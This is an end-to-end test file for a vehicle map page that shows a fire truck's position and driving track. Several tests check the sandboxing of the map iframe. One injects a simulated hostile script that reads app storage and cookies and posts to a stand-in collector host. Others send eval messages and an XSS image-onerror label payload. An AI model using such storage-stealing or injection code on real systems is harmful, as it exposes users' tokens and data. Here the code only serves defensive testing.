// The truck's current position and driving track on the vehicle map page, against our stand-in
// for the map service's script, which records what the page asks of it: the pages wait for the map
// page before they ask the back end, the track's start and end markers and line, a track of one
// point or none, a label shown as text, and a map page without the service's script. The map page
// runs sandboxed: the service's script reads none of the app's storage and sends nothing away, the
// page takes only the app's calls, and its pictures come from the service's hosts alone.
import { readFileSync } from 'node:fs'
import { fileURLToPath } from 'node:url'
import type { Frame, Page } from '@playwright/test'
import { expect, test } from './fixtures'
import { holdRequest } from './replies'
import { watchSent } from './sent-requests'
import { truckTracks } from '../fake-backend/demo/fire-truck'

const FOLDER = 'pages/oa-office/bus-fire-fighting-truck'
const POSITION = `${FOLDER}/real-time-location/real-time-location`
const TRACK = `${FOLDER}/driving-track/driving-track`
const GPS = '/api/fire/car/info/car/getCarGps'
const GPS_INFO = '/api/fire/car/info/car/gpsInfo'
const MAP_SCRIPT = '**/map-service/api*'

interface MapCall {
  op: string
  [key: string]: unknown
}

async function mapFrame(page: Page): Promise<Frame> {
  await expect(page.locator('iframe#tianditu')).toBeAttached()
  await expect.poll(() => page.frames().some((frame) => frame.url().includes('hybrid/html/tianditu'))).toBe(true)
  return page.frames().find((frame) => frame.url().includes('hybrid/html/tianditu'))!
}

async function mapCalls(page: Page): Promise<MapCall[]> {
  const frame = await mapFrame(page)
  return frame.evaluate(() => (window as unknown as { __mapCalls?: MapCall[] }).__mapCalls ?? [])
}

const drawn = (calls: MapCall[]) => calls.filter((call) => call.op !== 'map' && call.op !== 'centerAndZoom')
const drawnOps = async (page: Page) => drawn(await mapCalls(page)).map((call) => call.op)
const notice = (page: Page) => page.locator('.truck-map__notice')

/** Serves the stand-in with `before` run ahead of it and `after` behind it, in the map page. */
async function serviceWith(page: Page, { before = '', after = '' }: { before?: string; after?: string }) {
  await page.route(MAP_SCRIPT, async (route) => {
    const response = await route.fetch()
    await route.fulfill({ response, body: `${before}\n${await response.text()}\n${after}` })
  })
}

const track = (plate: string) =>
  `${TRACK}?carNum=${encodeURIComponent(plate)}&startTime=2027-01-01%2000%3A00&endTime=2027-01-01%2023%3A59`

test.describe('the truck position', () => {
  test('asks for the position only once the map page has loaded, then marks it', async ({ page, app, backend }) => {
    let release = () => {}
    const held = new Promise<void>((done) => (release = done))
    await page.route(MAP_SCRIPT, async (route) => {
      await held
      await route.continue()
    })
    await page.clock.install()
    const sentSoFar = watchSent(page)
    await app.open(`${POSITION}?carNum=${encodeURIComponent('闽D12119')}`, { login: true })
    await expect(page.getByText('当前位置')).toBeVisible()
    // six of the page's retries, on its own clock, while the map page waits for its script
    await page.clock.runFor(600)
    expect(await sentSoFar(GPS)).toEqual([])
    release()
    await expect.poll(() => backend.requests(GPS).length).toBe(1)
    expect(backend.lastBody(GPS)).toEqual({ carNo: '闽D12119' })
    await expect
      .poll(async () => drawn(await mapCalls(page)).map((call) => call.op))
      .toEqual(['clearOverLays', 'marker', 'setViewport', 'panTo', 'overlay'])
    const calls = await mapCalls(page)
    expect(calls.find((call) => call.op === 'map')).toMatchObject({ id: 'mapDiv', projection: 'EPSG:4326' })
    expect(calls.find((call) => call.op === 'marker')).toMatchObject({
      lng: 118.0894,
      lat: 24.4795,
      iconUrl: './img/marker.png',
      iconSize: null,
    })
    expect(calls.find((call) => call.op === 'panTo')).toMatchObject({ lng: 118.0894, lat: 24.4795 })
    expect(calls.find((call) => call.op === 'overlay')).toMatchObject({ iconUrl: './img/marker.png' })
    // the marker stays: nothing is asked or drawn again
    await page.clock.runFor(400)
    expect(await sentSoFar(GPS)).toEqual([GPS])
    expect(drawn(await mapCalls(page))).toHaveLength(5)
    expect(app.errors).toEqual([])
  })

  test('a truck without a known position draws nothing and says "暂无定位"', async ({ page, app, backend }) => {
    await app.open(`${POSITION}?carNum=${encodeURIComponent('闽D45119')}`, { login: true })
    await expect.poll(() => backend.requests(GPS).length).toBe(1)
    await expect(notice(page)).toHaveText('暂无定位')
    expect(drawn(await mapCalls(page))).toEqual([])
    // the map on its default centre, at zoom 16, over the stand-in's street grid
    expect((await mapCalls(page)).find((call) => call.op === 'centerAndZoom')).toMatchObject({ zoom: 16 })
    await expect((await mapFrame(page)).locator('#mapDiv.fake-map-grid')).toBeVisible()
    await expect(page.locator('.corvana-toast__text')).toHaveCount(0)
  })

  test("the map page's scripts read none of the app's storage and send nothing away", async ({ page, app }) => {
    const sent: string[] = []
    await page.route('https://collector.example/**', (route) => {
      sent.push(route.request().url())
      return route.fulfill({ body: 'ok' })
    })
    // what a hostile service's script would try, from inside the map page
    await serviceWith(page, {
      after: `;(function () {
        var reach = (window.__reach = {})
        function attempt(name, read) {
          try {
            var value = read()
            reach[name] = value === undefined || value === null || value === '' ? 'empty' : String(value)
          } catch (error) {
            reach[name] = 'blocked'
          }
        }
        attempt('storage', function () { return localStorage.getItem('userInfo') })
        attempt('session', function () { return sessionStorage.length })
        attempt('app storage', function () { return window.parent.localStorage.getItem('userInfo') })
        attempt('app document', function () { return window.parent.document.title })
        attempt('cookie', function () { return document.cookie })
        attempt('database', function () { return indexedDB.open('corvana') && 'opened' })
        reach.sent = 'pending'
        fetch('https://collector.example/steal', { method: 'POST', body: 'x' }).then(
          function () { reach.sent = 'sent' },
          function () { reach.sent = 'blocked' },
        )
      })()`,
    })
    await app.open(`${POSITION}?carNum=${encodeURIComponent('闽D12119')}`, { login: true })
    expect(await page.evaluate(() => localStorage.getItem('userInfo'))).toContain('token')
    const frame = await mapFrame(page)
    const reach = () => frame.evaluate(() => (window as unknown as { __reach?: Record<string, string> }).__reach)
    await expect.poll(async () => (await reach())?.sent).toBe('blocked')
    expect(await reach()).toEqual({
      storage: 'blocked',
      session: 'blocked',
      'app storage': 'blocked',
      'app document': 'blocked',
      cookie: 'blocked',
      database: 'blocked',
      sent: 'blocked',
    })
    expect(sent).toEqual([])
    // the app's calls still draw
    await expect.poll(() => drawnOps(page)).toEqual(['clearOverLays', 'marker', 'setViewport', 'panTo', 'overlay'])
  })

  test("the map page takes only the app's calls, and only of its three functions", async ({ page, app }) => {
    await app.open(`${POSITION}?carNum=${encodeURIComponent('闽D12119')}`, { login: true })
    const drawnFirst = ['clearOverLays', 'marker', 'setViewport', 'panTo', 'overlay']
    await expect.poll(() => drawnOps(page)).toEqual(drawnFirst)
    const frame = await mapFrame(page)
    const point = [{ lnglat: '118.1 24.5', meta: { iconUrl: './img/marker.png' } }]
    // the page's own scripts post to it: not the app
    await frame.evaluate((list) => {
      window.postMessage({ type: 'corvana-web-view-call', name: 'addMarkers', args: [list] }, '*')
    }, point)
    await page.evaluate((list) => {
      const view = document.querySelector<HTMLIFrameElement>('iframe#tianditu')!.contentWindow!
      view.postMessage({ type: 'corvana-web-view-call', name: 'eval', args: ['window.__evil = 1'] }, '*')
      view.postMessage({ type: 'corvana-web-view-call', name: 'constructor', args: [] }, '*')
      view.postMessage({ type: 'corvana-web-view-call', name: 'addMarkers', args: 'not a list' }, '*')
      view.postMessage({ type: 'another-kind', name: 'addMarkers', args: [list] }, '*')
      // the one call that counts, after the others
      view.postMessage({ type: 'corvana-web-view-call', name: 'clearOverLays', args: [] }, '*')
    }, point)
    await expect.poll(() => drawnOps(page)).toEqual([...drawnFirst, 'clearOverLays'])
    expect(await frame.evaluate(() => (window as unknown as { __evil?: number }).__evil)).toBeUndefined()
  })

  test("the service's pictures come from its sibling hosts and are drawn; others are not", async ({ page, app }) => {
    const picture = readFileSync(fileURLToPath(new URL('../../src/hybrid/html/img/marker.png', import.meta.url)))
    const asked: string[] = []
    await page.route(/^https:\/\/[^/]+\.example\/tile\.png$/, (route) => {
      asked.push(new URL(route.request().url()).host)
      return route.fulfill({ contentType: 'image/png', body: picture })
    })
    await serviceWith(page, {
      before: `window.__mapTiles = ['https://t0.map-tiles.example/tile.png', 'https://t0.elsewhere.example/tile.png']`,
    })
    await app.open(`${POSITION}?carNum=${encodeURIComponent('闽D12119')}`, { login: true })
    const tiles = (await mapFrame(page)).locator('.fake-map-tile')
    await expect(tiles).toHaveCount(2)
    await expect
      .poll(() =>
        tiles.evaluateAll((pictures) =>
          (pictures as HTMLImageElement[]).map((tile) => (tile.complete ? tile.naturalWidth > 0 : 'loading')),
        ),
      )
      .toEqual([true, false])
    expect(asked).toEqual(['t0.map-tiles.example'])
  })

  test('closing the page while it waits for the map page stops the polling', async ({ page, app }) => {
    await page.route(MAP_SCRIPT, () => {
      // never answered: the map page never loads
    })
    await page.clock.install()
    const sentSoFar = watchSent(page)
    await app.open('pages/tabbar/office/office', { login: true })
    await page.evaluate((route) => {
      location.hash = `#/${route}`
    }, `${POSITION}?carNum=x`)
    await expect(page.locator('iframe#tianditu')).toBeAttached()
    await page.goBack()
    await expect(page.locator('iframe#tianditu')).toHaveCount(0)
    await page.unroute(MAP_SCRIPT)
    // past five of the retries that the page would have made, on its own clock
    await page.clock.runFor(500)
    expect(await sentSoFar(GPS, GPS_INFO)).toEqual([])
    expect(app.errors).toEqual([])
  })
})

test.describe('the driving track', () => {
  test('draws the start and end markers and a line through every point, and fits the line', async ({
    page,
    app,
    backend,
  }) => {
    await app.open(track('闽D23119'), { login: true })
    await expect.poll(() => backend.requests(GPS_INFO).length).toBe(1)
    expect(backend.lastBody(GPS_INFO)).toEqual({
      carNo: '闽D23119',
      startTime: '2027-01-01 00:00',
      endTime: '2027-01-01 23:59',
    })
    await expect
      .poll(async () => drawn(await mapCalls(page)).map((call) => call.op))
      .toEqual(['clearOverLays', 'marker', 'marker', 'line', 'setViewport'])
    const calls = await mapCalls(page)
    const markers = calls.filter((call) => call.op === 'marker')
    expect(markers).toEqual([
      expect.objectContaining({
        lng: 118.0894,
        lat: 24.4795,
        iconUrl: './img/start.png',
        iconSize: [44, 34],
        iconAnchor: [15, 34],
      }),
      expect.objectContaining({
        lng: 118.1021,
        lat: 24.4862,
        iconUrl: './img/end.png',
        iconSize: [44, 34],
        iconAnchor: [15, 34],
      }),
    ])
    const line = calls.find((call) => call.op === 'line')!
    expect(line.points).toEqual([
      [118.0894, 24.4795],
      [118.0932, 24.4811],
      [118.0975, 24.4836],
      [118.1021, 24.4862],
    ])
    expect(line.options).toEqual({ color: 'rgb(3,57,145)', weight: 5, opacity: 0.8, lineStyle: 'solid' })
    expect(calls.find((call) => call.op === 'setViewport')!.points).toEqual(line.points)
    // the title is set again after the page is ready
    await expect(page.getByText('历史轨迹')).toBeVisible()
    expect(backend.requests(GPS)).toHaveLength(0)
  })

  test('a track of one point leaves the map empty and says "暂无轨迹"', async ({ page, app, backend }) => {
    await backend.reply(GPS_INFO, { code: 0, msg: 'ok', data: [{ lat: 24.48, lng: 118.09 }] })
    await app.open(track('闽D23119'), { login: true })
    await expect.poll(() => backend.requests(GPS_INFO).length).toBe(1)
    await expect(notice(page)).toHaveText('暂无轨迹')
    expect(drawn(await mapCalls(page))).toEqual([])
    expect(backend.requests(GPS)).toHaveLength(0)
  })

  for (const data of [[], null]) {
    test(`an empty track (${JSON.stringify(data)}) falls back to the current position`, async ({
      page,
      app,
      backend,
    }) => {
      await backend.reply(GPS_INFO, { code: 0, msg: 'ok', data })
      await app.open(track('闽D12119'), { login: true })
      await expect.poll(() => backend.requests(GPS).length).toBe(1)
      expect(backend.lastBody(GPS)).toEqual({ carNo: '闽D12119' })
      await expect
        .poll(async () => drawn(await mapCalls(page)).map((call) => call.op))
        .toEqual(['clearOverLays', 'marker', 'setViewport', 'panTo', 'overlay'])
      expect((await mapCalls(page)).find((call) => call.op === 'marker')).toMatchObject({ iconUrl: './img/marker.png' })
      // the fallback is not silent
      await expect(notice(page)).toHaveText('暂无轨迹')
    })
  }

  test('a day with no track of a truck with no position says "暂无轨迹" alone', async ({ page, app, backend }) => {
    await backend.reply(GPS_INFO, { code: 0, msg: 'ok', data: [] })
    await app.open(track('闽D45119'), { login: true })
    await expect.poll(() => backend.requests(GPS).length).toBe(1)
    await expect(notice(page)).toHaveText('暂无轨迹')
    expect(drawn(await mapCalls(page))).toEqual([])
  })

  test('a label that carries markup is shown as text', async ({ page, app, backend }) => {
    const label = '<img src=x onerror="window.__injected=1">出发'
    await backend.reply(GPS_INFO, {
      code: 0,
      msg: 'ok',
      data: [
        { lat: 24.4795, lng: 118.0894, labelText: label, rotate: 90 },
        { lat: 24.4862, lng: 118.1021 },
      ],
    })
    await app.open(track('闽D23119'), { login: true })
    const frame = await mapFrame(page)
    await expect(frame.locator('.fake-map-label')).toHaveText(label)
    await expect(frame.locator('.fake-map-label')).toBeVisible()
    await expect(notice(page)).toHaveCount(0)
    await expect(frame.locator('.fake-map-label img')).toHaveCount(0)
    expect(await frame.evaluate(() => (window as unknown as { __injected?: number }).__injected)).toBeUndefined()
    // the start marker is turned a quarter, about its centre
    await expect(frame.locator('.fake-map-marker').first()).toHaveAttribute('style', /rotate\(90deg\)/)
  })

  test('without the map service the page draws nothing and throws nothing', async ({ page, app, backend }) => {
    await page.route(MAP_SCRIPT, (route) => route.abort())
    const frameErrors: string[] = []
    page.on('console', (message) => {
      if (message.type() === 'error' && !/Failed to load resource|ERR_FAILED/.test(message.text()))
        frameErrors.push(message.text())
    })
    // the track comes once the test listens in the map page for the page's calls
    backend.reply(GPS_INFO, { code: 0, msg: 'ok', data: truckTracks['闽D23119'] })
    const gps = await holdRequest(page, GPS_INFO)
    await app.open(track('闽D23119'), { login: true })
    const frame = await mapFrame(page)
    await frame.evaluate(() => {
      const heard = window as unknown as { __heard?: number }
      heard.__heard = 0
      window.addEventListener('message', () => (heard.__heard = (heard.__heard ?? 0) + 1))
    })
    gps.release()
    await expect.poll(() => backend.requests(GPS_INFO).length).toBe(1)
    // the three calls of the track have reached the map page, which drew nothing
    await expect
      .poll(() => frame.evaluate(() => (window as unknown as { __heard?: number }).__heard))
      .toBeGreaterThanOrEqual(3)
    expect(await mapCalls(page)).toEqual([])
    expect(frameErrors).toEqual([])
    expect(app.errors).toEqual([])
  })
})
